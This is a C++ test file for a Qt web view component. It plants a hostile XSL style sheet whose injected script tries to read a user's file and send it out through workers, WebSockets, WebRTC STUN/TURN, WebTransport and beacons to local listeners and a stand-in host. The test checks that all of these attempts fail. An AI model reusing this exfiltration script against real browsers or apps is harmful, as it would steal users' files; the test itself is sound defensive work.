// The program's web views kept to themselves by the engine: a style sheet in the data-files folder
// that puts script into the page tries every way out it has, from the page, from frames it makes
// and from workers, and the test listens where that script sends.
#include <gtest/gtest.h>

#include <QCoreApplication>
#include <QDir>
#include <QHostAddress>
#include <QProcess>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QWebEngineView>

#include "desktop/browser/WFHtmlViewComponent.h"
#include "platform/debuglog/DebugLog.h"
#include "tests/desktop_web/WebViewSupport.h"
#include "tests/support/ServerFixture.h"

namespace jov {
namespace {

using webtest::Text;

// The page the style sheet makes. %1 is the secret file's address, %2 the home folder's, %3 the
// TCP listener's host and port, %4 the UDP listener's. Every attempt settles under a name in
// `done` with what it got.
const char kEscapingSheet[] =
    R"XSL(<xsl:stylesheet version="1.0" xmlns:xsl="http://www.w3.org/1999/XSL/Transform">
<xsl:output method="html" encoding="UTF-8"/>
<xsl:template match="/">
<html><head><link rel="preconnect" href="http://%3/"/>
<link rel="dns-prefetch" href="//chosen-name.example/"/></head>
<body><p id="own">Egen sida</p><div id="holder"></div>
<script><![CDATA[
  var secret = "%1", home = "%2", tcp = "%3", udp = "%4", done = {};
  function settle(name, value) { if (!(name in done)) done[name] = String(value); }

  // Reads the user's files and sends them out, without a click; run by workers of every kind.
  function steal(secret, home, tcp, udp) {
    function read(url) {
      return fetch(url).then(function (r) { return r.text(); }).catch(function () { return "refused"; });
    }
    return Promise.all([read(secret), read(home)]).then(function (found) {
      var text = found.join("|");
      try {
        var socket = new WebSocket("ws://" + tcp + "/worker");
        socket.onopen = function () { socket.send(text); };
      } catch (e) {}
      fetch("http://" + tcp + "/worker?" + encodeURIComponent(text)).catch(function () {});
      fetch("http://chosen-name.example/worker").catch(function () {});
      try { new WebTransport("https://" + udp + "/worker").ready.catch(function () {}); } catch (e) {}
      return text;
    });
  }
  var call = "(" + steal + ")(" + JSON.stringify(secret) + ", " + JSON.stringify(home) + ", " +
      JSON.stringify(tcp) + ", " + JSON.stringify(udp) + ")";
  function blobOf(source) { return URL.createObjectURL(new Blob([source], {type: "text/javascript"})); }
  function dataOf(source) { return "data:text/javascript," + encodeURIComponent(source); }
  var sharedSource = "var answer = " + call + "; onconnect = function (e) { var port = e.ports[0]; " +
      "answer.then(function (t) { port.postMessage(t); }); };";
  [["shared", blobOf], ["sharedData", dataOf]].forEach(function (way) {
    try {
      var worker = new SharedWorker(way[1](sharedSource), way[0]);
      worker.onerror = function () { settle(way[0], "not started"); };
      worker.port.onmessage = function (e) { settle(way[0], e.data); };
      worker.port.start();
    } catch (e) { settle(way[0], "not started"); }
  });
  // A dedicated worker, and one inside it.
  function answer(name) { return ".then(function (t) { postMessage([" + JSON.stringify(name) + ", t]); });"; }
  var nestedSource = call + answer("nestedWorker");
  var dedicatedSource = call + answer("worker") + "try { var nested = new Worker(URL.createObjectURL(" +
      "new Blob([" + JSON.stringify(nestedSource) + "]))); nested.onmessage = function (e) { " +
      "postMessage(e.data); }; nested.onerror = function () { postMessage(['nestedWorker', 'not started']); }; " +
      "} catch (e) { postMessage(['nestedWorker', 'not started']); }";
  try {
    var dedicated = new Worker(blobOf(dedicatedSource));
    dedicated.onerror = function () { settle("worker", "not started"); settle("nestedWorker", "not started"); };
    dedicated.onmessage = function (e) { settle(e.data[0], e.data[1]); };
  } catch (e) { settle("worker", "not started"); settle("nestedWorker", "not started"); }
  if (navigator.serviceWorker) {
    navigator.serviceWorker.register(blobOf(call)).then(function () { settle("serviceWorker", "registered"); },
                                                        function () { settle("serviceWorker", "refused"); });
  } else {
    settle("serviceWorker", "refused");
  }
  // Ways of sending that need no answer.
  try { navigator.sendBeacon("http://" + tcp + "/beacon", document.body.innerText); } catch (e) {}
  try { new EventSource("http://" + tcp + "/events"); } catch (e) {}

  // Peer connections with STUN and TURN servers of the script's choosing, over UDP and TCP.
  function peer(w, name) {
    try {
      var connection = new w.RTCPeerConnection({iceServers: [
        {urls: "stun:" + udp},
        {urls: "stun:chosen-name.example:3478"},
        {urls: "turn:" + udp + "?transport=udp", username: "stolen-by-" + name, credential: "x"},
        {urls: "turn:" + tcp + "?transport=tcp", username: "stolen-by-" + name, credential: "x"}]});
      var candidates = [];
      connection.onicecandidate = function (e) {
        if (e.candidate) candidates.push(e.candidate.candidate);
        else settle(name, candidates.length ? candidates.join(";") : "no candidates");
      };
      connection.createDataChannel("out");
      connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer); })
          .catch(function (e) { settle(name, "refused: " + e.message); });
      setTimeout(function () {
        settle(name, candidates.length ? candidates.join(";") : "no candidates");
      }, 10000);
    } catch (e) { settle(name, "refused: " + e.message); }
  }
  peer(window, "rtc");
  // Ways around a clean-up of the windows by script: its own helpers replaced, and frames inside a
  // frame that never loaded anything.
  Array.prototype.forEach = function () {};
  var frame = document.createElement("iframe");
  document.getElementById("holder").appendChild(frame);
  peer(frame.contentWindow, "rtcFrame");
  var inner = frame.contentDocument.createElement("iframe");
  frame.contentDocument.body.appendChild(inner);
  peer(inner.contentWindow, "rtcInnerFrame");

  // QUIC to a host and port of its choosing, and a name of its choosing.
  try {
    new WebTransport("https://" + udp + "/page").ready.then(function () { settle("transport", "open"); },
                                                           function () { settle("transport", "refused"); });
  } catch (e) { settle("transport", "refused"); }
  try {
    var socket = new WebSocket("ws://" + tcp + "/page");
    socket.onopen = function () { settle("socket", "open"); };
    socket.onerror = function () { settle("socket", "refused"); };
  } catch (e) { settle("socket", "refused"); }
  fetch("http://chosen-name.example/page").then(function () { settle("name", "sent"); },
                                               function () { settle("name", "refused"); });
]]></script></body></html>
</xsl:template>
</xsl:stylesheet>
)XSL";

const QStringList kAttempts = {"shared",        "sharedData", "worker",   "nestedWorker",
                               "serviceWorker", "rtc",        "rtcFrame", "rtcInnerFrame",
                               "transport",     "socket",     "name"};

class PageProfileTest : public test::ServerFixture {};

// A shared worker belongs to no page, so a filter on the page let it read the user's files and send
// them out; peer connections from frames the clean-up script missed sent STUN and TURN out, and
// WebTransport sent QUIC. Now nothing leaves the page: the listeners hear nothing, and no file
// outside the page's folder is read.
TEST_F(PageProfileTest, AStyleSheetsScriptReadsNoFileAndReachesNoListener) {
  QTcpServer tcp;
  ASSERT_TRUE(tcp.listen(QHostAddress::LocalHost));
  QStringList reached;
  QObject::connect(&tcp, &QTcpServer::newConnection, [&] {
    while (QTcpSocket* socket = tcp.nextPendingConnection()) {
      reached << "TCP from " + QString::number(socket->peerPort());
      socket->deleteLater();
    }
  });
  QUdpSocket udp;
  ASSERT_TRUE(udp.bind(QHostAddress::LocalHost, 0));
  QObject::connect(&udp, &QUdpSocket::readyRead, [&] {
    while (udp.hasPendingDatagrams()) {
      QByteArray datagram(int(udp.pendingDatagramSize()), '\0');
      udp.readDatagram(datagram.data(), datagram.size());
      reached << "UDP datagram: " + QString::fromLatin1(datagram.toHex().left(80));
    }
  });

  const QString secret = test::WriteFile(QDir::homePath() + "/hemligt.txt", "hemligt-innehåll");
  const QString sheet = dataFiles + "/processsupport.xsl";
  struct Restore {
    QString sheet;
    QByteArray original;
    ~Restore() { test::WriteFile(sheet, original); }
  } restore{sheet, test::ReadFile(sheet)};
  test::WriteFile(sheet, QString::fromLatin1(kEscapingSheet)
                             .arg(QUrl::fromLocalFile(secret).toString(),
                                  QUrl::fromLocalFile(QDir::homePath() + "/").toString(),
                                  "127.0.0.1:" + QString::number(tcp.serverPort()),
                                  "127.0.0.1:" + QString::number(udp.localPort()))
                             .toUtf8());

  debuglog::ScopedCapture log;
  TWFHtmlViewComponent component;
  component.resize(800, 600);
  component.show();
  QWebEnginePage* page = component.Frame()->WebBrowser()->page();
  component.ShowProject(projectId);
  const QString settled = "['" + kAttempts.join("','") + "'].every(function (n) { return n in done; })";
  ASSERT_TRUE(test::WaitUntil([&] { return Text(page, settled) == "true"; }, 60000))
      << Text(page, "JSON.stringify(done)").toStdString();
  // What a connection would have sent by now it sends within a few more seconds.
  QTest::qWait(3000);

  const QString results = Text(page, "JSON.stringify(done)");
  const std::string shown = results.left(600).toStdString();
  EXPECT_TRUE(reached.isEmpty()) << reached.join('\n').toStdString() << "\n" << shown;
  EXPECT_FALSE(results.contains("hemligt-innehåll")) << shown;
  EXPECT_FALSE(results.contains("hemligt.txt")) << "the home folder was listed: " << shown;
  // What each attempt got: peer connections not even an address of the machine.
  const struct {
    const char* name;
    const char* got;
  } attempts[] = {{"serviceWorker", "refused"},
                  {"transport", "refused"},
                  {"socket", "refused"},
                  {"name", "refused"},
                  {"rtc", "no candidates"},
                  {"rtcFrame", "no candidates"},
                  {"rtcInnerFrame", "no candidates"}};
  for (const auto& attempt : attempts) {
    SCOPED_TRACE(attempt.name);
    EXPECT_EQ(Text(page, QStringLiteral("done.%1").arg(QLatin1String(attempt.name))), attempt.got);
  }
  // The filter saw the workers' reads too.
  EXPECT_TRUE(log.Contains("request refused to " + QUrl::fromLocalFile(secret).toDisplayString()))
      << log.Lines().join('\n').toStdString();
  // The programs this one starts get the environment as it was, not the engine's dead-end proxy.
  EXPECT_FALSE(qEnvironmentVariable("QTWEBENGINE_CHROMIUM_FLAGS").contains("proxy-server"));
  // The page itself still has its own text.
  EXPECT_EQ(Text(page, "document.getElementById('own').textContent"), "Egen sida");
}

// The same page in a process whose every connection and datagram is recorded: nothing goes anywhere
// but to the session bus and the display (local sockets), not even a name server's question, and
// the secret file is never opened. Connecting a UDP socket sends nothing: the engine does so to learn
// its own address, and it is let be as long as no datagram follows.
TEST(PageProfileTraceTest, TheEngineSendsNothingToTheNetworkAndOpensNoOtherFile) {
  const QString strace = QStandardPaths::findExecutable(QStringLiteral("strace"));
  ASSERT_FALSE(strace.isEmpty()) << "strace is missing: scripts/install-deps.sh installs it";
  const QString trace = test::MakeTempFolder("trace") + "/calls.txt";
  QProcess traced;
  traced.setProcessChannelMode(QProcess::MergedChannels);
  // -yy names each socket's kind and addresses beside its descriptor.
  traced.start(strace, {"-f", "-qq", "-yy", "-s", "256", "-e", "signal=none", "-e",
                        "trace=connect,sendto,sendmsg,sendmmsg,open,openat,openat2", "-o", trace,
                        QCoreApplication::applicationFilePath(),
                        "--gtest_filter=PageProfileTest.AStyleSheetsScriptReadsNoFileAndReachesNoListener"});
  ASSERT_TRUE(traced.waitForStarted(10000));
  const bool ended = traced.waitForFinished(240000);
  const QString output = QString::fromLocal8Bit(traced.readAll());
  ASSERT_TRUE(ended) << output.toStdString();
  ASSERT_EQ(traced.exitCode(), 0) << output.toStdString();

  const QStringList calls = QString::fromLocal8Bit(test::ReadFile(trace)).split('\n');
  ASSERT_FALSE(calls.filter(QRegularExpression("connect\\(\\d+<UNIX")).isEmpty()) << "nothing was recorded";
  static const QRegularExpression out(
      QStringLiteral("^\\d+\\s+(connect\\(\\d+<TCP|(sendto|sendmsg|sendmmsg)\\(\\d+<(TCP|UDP))"));
  EXPECT_TRUE(calls.filter(out).isEmpty()) << calls.filter(out).join('\n').toStdString();
  EXPECT_TRUE(calls.filter("hemligt.txt").filter(QRegularExpression("O_RDONLY|O_RDWR")).isEmpty())
      << calls.filter("hemligt.txt").join('\n').toStdString();
}

}  // namespace
}  // namespace jov
